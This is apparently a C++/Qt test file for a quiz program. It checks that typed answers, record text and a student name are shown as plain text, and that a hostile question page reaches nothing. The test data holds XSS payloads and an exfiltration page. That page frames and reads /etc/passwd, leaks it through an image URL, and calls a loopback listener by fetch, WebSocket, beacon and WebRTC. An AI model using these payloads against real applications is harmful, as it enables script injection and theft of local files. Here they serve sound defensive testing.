// Text that comes from outside the program, shown by it: what a candidate
// types, the text of a bank record, a student name from the settings. Typed
// text never becomes markup; a page built from a record reaches nothing but
// our own files (no server, no system file, no desktop without a click), while
// our own form reads keep working; message boxes show such text as plain text.
// All in real windows with the real browser.

#include "runfixture.h"
#include "setup/pick_a_quiz.h"
#include "shell/settingsstore.h"
#include "testrun/pages.h"
#include "ui/realseams.h"

#include <QInputDialog>
#include <QLabel>
#include <QMessageBox>
#include <QPrinter>
#include <QTcpServer>
#include <QTcpSocket>
#include <QNetworkDatagram>
#include <QUdpSocket>
#include <QWebEngineSettings>

using namespace kz;
using kz::test::RunFixture;
using RecordingShellOpenCall = kz::test::RecordingShellOpen::Call;

namespace {

QVariant js(WebBrowser *b, const QString &script)
{
    return b->evaluate(script);
}

void typeAnswer(quest *q, const QString &text)
{
    js(q->WebBrowser1, QStringLiteral("document.forms['frm'].elements['txt_fill'].value = decodeURIComponent('%1')")
                           .arg(QString::fromLatin1(QUrl::toPercentEncoding(text))));
}

// What an answer page shows of a typed answer: empty when it shows the text as
// typed and made no element of it, else what went wrong.
QString typedTextProblem(WebBrowser *b, const QString &typed, const QString &selector)
{
    const QString text = js(b, QStringLiteral("document.body ? document.body.textContent : ''")).toString();
    if (!text.contains(QStringLiteral("Your answer was: ") + typed))
        return QStringLiteral("the typed text is not shown as typed: ") + text.left(300);
    if (!selector.isEmpty()) {
        const int made = js(b, QStringLiteral("document.querySelectorAll(%1).length")
                                   .arg(QStringLiteral("decodeURIComponent('%1')").arg(QString::fromLatin1(QUrl::toPercentEncoding(selector)))))
                             .toInt();
        if (made != 0)
            return QStringLiteral("the typed text became %1 element(s) %2").arg(made).arg(selector);
    }
    if (js(b, QStringLiteral("document.title")).toString() == QLatin1String("kz-typed-ran"))
        return QStringLiteral("the typed text ran as script");
    return {};
}

// A loopback server that counts whatever reaches it: connections on TCP (web,
// WebSocket) and datagrams on UDP (a STUN request of WebRTC).
class Listener : public QObject {
public:
    QTcpServer tcp;
    QUdpSocket udp;
    QStringList seen;

    Listener()
    {
        tcp.listen(QHostAddress::LocalHost);
        udp.bind(QHostAddress::LocalHost, 0);
        connect(&tcp, &QTcpServer::newConnection, this, [this] {
            while (QTcpSocket *s = tcp.nextPendingConnection()) {
                seen << QStringLiteral("a TCP connection");
                connect(s, &QTcpSocket::readyRead, this, [this, s] { seen << QString::fromLatin1(s->readAll().left(120)); });
            }
        });
        connect(&udp, &QUdpSocket::readyRead, this, [this] {
            while (udp.hasPendingDatagrams()) {
                udp.receiveDatagram();
                seen << QStringLiteral("a UDP datagram");
            }
        });
    }
    QString web() const { return QStringLiteral("http://127.0.0.1:%1").arg(tcp.serverPort()); }
};

// A record's text written to harm: it tries every way out of the page we know of.
QString hostileMarkup(const Listener &l, const QString &resourceFolder)
{
    const QString w = l.web();
    const QString ws = QStringLiteral("ws://127.0.0.1:%1/ws").arg(l.tcp.serverPort());
    const QString stun = QStringLiteral("stun:127.0.0.1:%1").arg(l.udp.localPort());
    return QStringLiteral(
               "Which way out?"
               "<iframe id=kz-passwd src=\"file:///etc/passwd\"></iframe>"
               "<iframe id=kz-root src=\"file:///root/\"></iframe>"
               "<iframe src=\"%1/frame\"></iframe>"
               "<img src=\"%1/img\"><img src=\"file:///etc/passwd\">"
               "<link rel=stylesheet href=\"%1/css\"><link rel=preconnect href=\"%1\"><link rel=dns-prefetch href=\"%1\">"
               "<link rel=prefetch href=\"%1/prefetch\">"
               "<div style=\"background:url(%1/background)\">x</div>"
               "<object data=\"%1/object\"></object><embed src=\"%1/embed\">"
               "<video src=\"%1/video\" autoplay></video><audio src=\"%1/audio\" autoplay></audio>"
               "<meta http-equiv=\"refresh\" content=\"0;url=%1/refresh\">"
               "<img src=x onerror=\"fetch('%1/onerror')\">"
               "<script>"
               "try { fetch('%1/fetch'); } catch (e) {}"
               "try { var x = new XMLHttpRequest(); x.open('GET', 'file:///etc/passwd', false); x.send();"
               "      new Image().src = '%1/leak?' + encodeURIComponent(x.responseText); } catch (e) {}"
               "try { new WebSocket('%2'); } catch (e) {}"
               "try { new Image().src = '%1/image'; } catch (e) {}"
               "try { navigator.sendBeacon('%1/beacon', 'x'); } catch (e) {}"
               "try { window.open('%1/open'); window.open('file:///tmp/evil.desktop'); } catch (e) {}"
               "try { var pc = new RTCPeerConnection({iceServers: [{urls: '%3'}]}); pc.createDataChannel('x');"
               "      pc.createOffer().then(function (o) { pc.setLocalDescription(o); }); } catch (e) {}"
               "document.title = 'kz-script-ran';"
               "setTimeout(function () { location.href = '%1/navigation'; }, 50);"
               "setTimeout(function () { location.href = 'file:///tmp/evil.desktop'; }, 100);"
               "</script>"
               "<p><a id=kz-web href=\"%1/clicked\">web</a> <a id=kz-desktop href=\"file:///tmp/evil.desktop\">desktop</a>"
               " <a id=kz-exhibit href=\"file://%4ex1.txt\">exhibit</a></p>")
        .arg(w, ws, stun, resourceFolder);
}

// The text of every frame our own world can see: a system file must not be among it.
QString framesText(WebBrowser *b)
{
    return js(b, QStringLiteral("Array.from(document.querySelectorAll('iframe')).map(function (f) {"
                                " try { return f.contentDocument ? f.contentDocument.documentElement.outerHTML : 'no document'; }"
                                " catch (e) { return 'closed'; } }).join('|')"))
        .toString();
}

// Clicks the element with `id` (or the first one `selector` finds) as the user would, with the mouse.
bool clickElement(WebBrowser *b, const QString &id, const QString &selector = {})
{
    const QString find = selector.isEmpty() ? QStringLiteral("document.getElementById('%1')").arg(id)
                                            : QStringLiteral("document.querySelector('%1')").arg(selector);
    const QVariantList r = js(b, QStringLiteral("(function () { var e = %1; if (!e) return [];"
                                                " e.scrollIntoView(); var r = e.getBoundingClientRect();"
                                                " return [r.left + r.width / 2, r.top + r.height / 2]; })()")
                                     .arg(find))
                               .toList();
    if (r.size() != 2 || !b->focusProxy())
        return false;
    const QPoint at(int(r[0].toDouble()), int(r[1].toDouble()));
    QTest::mouseClick(b->focusProxy(), Qt::LeftButton, {}, at);
    return true;
}

}  // namespace

class TestOutsideText : public QObject {
    Q_OBJECT

private slots:
    // ---- Typed answers ----

    // A fill-in answer shows as typed in the answer window, in the results
    // window's question detail and in print; it never becomes markup.
    void typedAnswer_isTextEverywhere_data()
    {
        QTest::addColumn<QString>("typed");
        QTest::addColumn<QString>("selector");  // what the text would make if it were markup
        QTest::newRow("picture with a handler") << "<img src=x onerror=\"document.title='kz-typed-ran'\">" << "img[src=\"x\"]";
        QTest::newRow("link to a file") << "<a href=\"file:///tmp/evil.sh\">CLICK</a>" << "a[href*=\"evil\"]";
        QTest::newRow("script after a closing tag") << "</b><script id=kz-typed>document.title='kz-typed-ran'</script>" << "#kz-typed";
        QTest::newRow("character references stay as typed") << "&lt;b&gt; &amp; <b id=kz-typed>x</b>" << "#kz-typed";
    }
    void typedAnswer_isTextEverywhere()
    {
        QFETCH(QString, typed);
        QFETCH(QString, selector);
        RunFixture f;
        QVERIFY(f.ready);
        QString printed = QStringLiteral("not printed");
        f.windows.registerWindow(WindowId::theanswer, [&] {
            auto *a = new theanswer(f.p(), f.windows);
            a->text1->printDialog = [&, a](QPrinter &printer, QWidget *) {
                printed = typedTextProblem(a->text1, typed, selector);
                printer.setOutputFormat(QPrinter::PdfFormat);
                printer.setOutputFileName(f.t.dir.filePath(QStringLiteral("answer.pdf")));
                return true;
            };
            return a;
        });
        quest *q = f.start({3, 9}, [](Program &p) { p.options.show_when_wrong = 1; });
        QVERIFY(q);
        QCOMPARE(f.p().run.input_kind, kinds::fill);
        typeAnswer(q, typed);

        // The answer window after the wrong answer.
        QString shown = QStringLiteral("not shown");
        int runs = 0;
        f.whenAnswerShows([&](theanswer *a) { shown = typedTextProblem(a->text1, typed, selector); }, &runs);
        q->cmd_buttons[0]->click();
        QCOMPARE(runs, 1);
        QCOMPARE(f.p().questions[3].typed_answer, typed);  // the form read took it as typed
        QVERIFY2(shown.isEmpty(), qPrintable(shown));

        // Printed.
        f.p().run.current_record = 3;
        q->menu_printquestion->trigger();
        QVERIFY2(printed.isEmpty(), qPrintable(printed));

        // The results window's detail of the question.
        q->menu_quittest->trigger();
        finalscore *s = f.results();
        QVERIFY(s && s->isVisible());
        const QRect first = s->List1->visualItemRect(s->List1->item(0));
        QString detail = QStringLiteral("not shown");
        runs = 0;
        f.whenAnswerShows([&](theanswer *a) { detail = typedTextProblem(a->text1, typed, selector); }, &runs);
        QTest::mouseClick(s->List1->viewport(), Qt::LeftButton, Qt::NoModifier, first.center());
        QTest::mouseDClick(s->List1->viewport(), Qt::LeftButton, Qt::NoModifier, first.center());
        QCOMPARE(runs, 1);
        QVERIFY2(detail.isEmpty(), qPrintable(detail));
    }

    // ---- Pages built from a record ----

    // A question whose text tries every way out: frames of system files, file
    // reads, requests, a WebSocket and WebRTC to a loopback server this test
    // runs, new windows, script and refresh navigation. Nothing reaches the
    // server, no system file shows, nothing goes to the desktop without a
    // click; a click on a web link or an exhibit of the resource folder goes
    // to the desktop, one on a file elsewhere does not; and the form reads
    // still judge the answer. The second row turns page script on in the test
    // window, to show the request guard, the navigation rules and WebRTC off
    // hold by themselves.
    void hostileRecord_reachesNothing_data()
    {
        QTest::addColumn<bool>("scriptOn");
        QTest::newRow("as the program runs it") << false;
        QTest::newRow("with page script forced on") << true;
    }
    void hostileRecord_reachesNothing()
    {
        QFETCH(bool, scriptOn);
        RunFixture f;
        QVERIFY(f.ready);
        Listener server;
        QVERIFY(server.tcp.isListening());
        QVERIFY(server.udp.localPort() != 0);
        const QString hostile = hostileMarkup(server, f.p().install.resource_folder);
        QList<QUrl> refused;
        f.windows.registerWindow(WindowId::quest, [&] {
            auto *q = new quest(f.p(), f.windows);
            q->WebBrowser1->page()->settings()->setAttribute(QWebEngineSettings::JavascriptEnabled, scriptOn);
            QObject::connect(q->WebBrowser1, &WebBrowser::refused, q, [&](const QUrl &u) { refused << u; });
            return q;
        });
        quest *q = f.start({1, 9}, [&](Program &p) {
            p.questions[1].question = hostile;
            p.questions[1].explanation = hostile;  // the answer window's page too
            p.options.show_when_right = 1;
        });
        QVERIFY(q);
        WebBrowser *b = q->WebBrowser1;
        // The page's refused refresh may cancel a script in flight; ask again.
        QTRY_VERIFY(js(b, QStringLiteral("!!document.getElementById('kz-web')")).toBool());
        // Time for delayed requests, timers and refreshes to fire.
        QTest::qWait(1500);

        QCOMPARE(js(b, QStringLiteral("document.title")).toString() == QLatin1String("kz-script-ran"), scriptOn);
        QVERIFY2(server.seen.isEmpty(), qPrintable(server.seen.join(QLatin1String(" / "))));
        QVERIFY2(!refused.isEmpty(), "the page asked for nothing: the test proves nothing");
        QVERIFY2(f.t.shell->calls.isEmpty(), qPrintable(f.t.shell->calls.value(0).target));
        const QString frames = framesText(b);
        QVERIFY2(!frames.contains(QLatin1String("root:")), qPrintable(frames.left(300)));
        // Still our page: no navigation replaced it.
        QVERIFY(js(b, QStringLiteral("!!document.forms['frm']")).toBool());

        // The user's clicks: a web address and an exhibit go to the desktop, a file elsewhere does not.
        QVERIFY(clickElement(b, QStringLiteral("kz-web")));
        QTRY_COMPARE(f.t.shell->calls.size(), 1);
        QCOMPARE(f.t.shell->calls[0].target, server.web() + QStringLiteral("/clicked"));
        QVERIFY(clickElement(b, QStringLiteral("kz-desktop")));
        QVERIFY(clickElement(b, QStringLiteral("kz-exhibit")));
        QTRY_COMPARE(f.t.shell->calls.size(), 2);
        QCOMPARE(f.t.shell->calls[1].target, f.p().install.resource_folder + QStringLiteral("ex1.txt"));
        QTest::qWait(300);
        QCOMPARE(f.t.shell->calls.size(), 2);
        QVERIFY(server.seen.isEmpty());

        // The form reads still work: OSPF, the right answer, is judged right.
        js(b, QStringLiteral("document.forms['frm'].elements['radio1'][1].checked = true"));
        int runs = 0;
        QString answerFrames;
        f.whenAnswerShows([&](theanswer *a) {
            QTest::qWait(1000);
            answerFrames = framesText(a->text1);
        }, &runs);
        q->cmd_buttons[0]->click();
        QCOMPARE(runs, 1);
        QCOMPARE(f.p().questions[1].status, qint16(1));
        QVERIFY2(!answerFrames.contains(QLatin1String("root:")), qPrintable(answerFrames.left(300)));
        QTest::qWait(500);
        QVERIFY2(server.seen.isEmpty(), qPrintable(server.seen.join(QLatin1String(" / "))));
        QCOMPARE(f.t.shell->calls.size(), 2);
    }

    // A link that asks for a new window (the answer page's tutor link) goes to
    // the desktop on the user's click, and only then.
    void newWindowLink_goesToTheDesktopOnAClick()
    {
        RunFixture f;
        QVERIFY(f.ready);
        quest *q = f.start({4, 9});
        QVERIFY(q);
        int runs = 0;
        QList<RecordingShellOpenCall> seen;
        f.whenAnswerShows([&](theanswer *a) {
            QVERIFY(js(a->text1, QStringLiteral("!!document.querySelector('a[target=\"_blank\"]')")).toBool());
            QTest::qWait(300);
            const int before = f.t.shell->calls.size();
            QVERIFY(clickElement(a->text1, {}, QStringLiteral("a[target=\"_blank\"]")));
            QTRY_COMPARE(f.t.shell->calls.size(), before + 1);
            seen = f.t.shell->calls;
        }, &runs);
        q->show_answer();
        QCOMPARE(runs, 1);
        QCOMPARE(seen.size(), 1);
        QVERIFY2(seen[0].target.endsWith(QStringLiteral("/kavexTV/zerud/90002/vid4.wmv")), qPrintable(seen[0].target));
    }

    // ---- Message boxes ----

    // A student name from the settings store shaped as a link shows as text
    // in "No history found...": nothing to click, nothing opened.
    void messageBox_showsOutsideTextAsPlainText()
    {
        RunFixture f;
        QVERIFY(f.ready);
        const QString name = QStringLiteral("<a href=\"file:///tmp/evil.sh\">CLICK</a>");
        writeSetting(f.t.settings(), keys::studentname, name);
        f.p().seams.dialogs = std::make_unique<QtDialogs>(QStringLiteral("Kavex Zerud"));
        auto *setup = qobject_cast<pick_a_quiz *>(f.windows.show(WindowId::pick_a_quiz));
        QVERIFY(setup);
        QCOMPARE(setup->txtstudentname->text(), name);
        QString text;
        int format = -1, labelFormat = -1;
        QTimer::singleShot(0, &f.guard, [&] {
            QTRY_VERIFY(qobject_cast<QMessageBox *>(QApplication::activeModalWidget()));
            auto *box = qobject_cast<QMessageBox *>(QApplication::activeModalWidget());
            text = box->text();
            format = int(box->textFormat());
            if (auto *label = box->findChild<QLabel *>(QStringLiteral("qt_msgbox_label")))
                labelFormat = int(label->textFormat());
            box->button(QMessageBox::Ok)->click();
        });
        setup->mnu_viewtestscorehistory->trigger();
        QCOMPARE(text, QStringLiteral("No history found for user ") + name + QStringLiteral(".  Please take a quiz first and try again."));
        QCOMPARE(format, int(Qt::PlainText));
        QCOMPARE(labelFormat, int(Qt::PlainText));
        QVERIFY(f.t.shell->calls.isEmpty());
    }

    void inputBox_showsThePromptAsPlainText()
    {
        QtDialogs dialogs(QStringLiteral("Kavex Zerud"));
        const QString prompt = QStringLiteral("<b>Address</b> <a href=\"file:///tmp/evil.sh\">here</a>");
        QList<int> formats;
        QObject guard;
        QTimer::singleShot(0, &guard, [&] {
            QTRY_VERIFY(qobject_cast<QInputDialog *>(QApplication::activeModalWidget()));
            auto *box = qobject_cast<QInputDialog *>(QApplication::activeModalWidget());
            for (QLabel *l : box->findChildren<QLabel *>())
                if (l->text() == prompt)
                    formats << int(l->textFormat());
            box->setTextValue(QStringLiteral("typed"));
            box->accept();
        });
        QCOMPARE(dialogs.inputBox(nullptr, prompt, {}, QStringLiteral("proposed")), QStringLiteral("typed"));
        QCOMPARE(formats, QList<int>{int(Qt::PlainText)});
    }
};

KZ_TEST_MAIN(TestOutsideText)
#include "tst_outside_text.moc"
